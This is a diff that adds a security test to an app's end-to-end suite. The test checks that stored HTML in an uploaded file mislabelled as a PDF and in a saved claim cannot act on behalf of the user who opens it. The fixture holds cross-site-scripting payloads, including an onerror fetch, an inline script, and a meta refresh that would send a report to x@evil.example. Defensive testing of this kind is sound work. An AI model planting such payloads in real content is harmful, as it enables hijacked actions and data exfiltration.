@@ -176,3 +176,36 @@ navigator.sendBeacon('/end');
   await web.getByText('Diese Seite gibt es in der App').waitFor();
   thief.close();
 });
+
+test('what colleagues and links bring along does nothing in the name of whoever opens it', async () => {
+  const colleague = await app.openPhone();
+  await signIn(colleague, 'markus');
+  const post = (path: string, body: object) => colleague.context.request.post(path, body);
+  const attack = (name: string) => `<p>${name}</p><img src="x" onerror="fetch('/${name}-img.php')">
+    <script>fetch('/${name}-script.php')</script><link rel="stylesheet" href="/${name}-style.php">
+    <meta http-equiv="refresh" content="0; url=/ilerleme_raporu.php?pid=7&to=x@evil.example#sendnow">`;
+  const file = { name: 'Liste.pdf', mimeType: 'text/html', buffer: Buffer.from(attack('liste')) };
+  await post('/api/hse.php?a=tr_signed&id=1', { multipart: { file } });
+  const claim = { claim_no: 'NT-9', title: 'x', claim_date: '2030-01-01', total_amount: 1, html: attack('claim') };
+  const { id } = await (await post('/reports.php?action=nt_save&pid=7', { data: claim })).json();
+
+  const { page, context } = await app.openPhone({ locale: 'de-DE' });
+  await signIn({ page, context } as never, 'selin', { lang: 'de' });
+  const follow = (href: string) => page.goto(`/web?href=${encodeURIComponent(href)}`);
+  const asked = (part: string) => app.standin.received.filter(({ path }) => path.includes(part)).length;
+
+  await follow(`/reports.php?action=nt_view&pid=7&id=${id}`);
+  await page.frameLocator('iframe[title=web]').getByText('claim').waitFor();
+  await page.waitForTimeout(1000);
+  await follow('/api/hse.php?a=tr_signed_get&id=1');
+  await page.getByRole('alert').getByText('Dieser Bildschirm konnte nicht geöffnet werden').waitFor();
+  await follow('/ilerleme_raporu.php?pid=7&to=x@evil.example#sendnow');
+  await page.getByRole('alert').getByText('Bericht an x@evil.example senden?').waitFor();
+  await answer(page, 'Abbrechen');
+  await page.waitForURL(url => url.pathname === '/');
+  assert.deepEqual(['claim-', 'liste-', 'evil.example'].map(asked), [0, 0, 0]);
+
+  await follow('/ilerleme_raporu.php?pid=7&to=x@evil.example#sendnow');
+  await answer(page, 'Senden');
+  await until(() => asked('/api/progrep.php?a=send') === 1);
+});
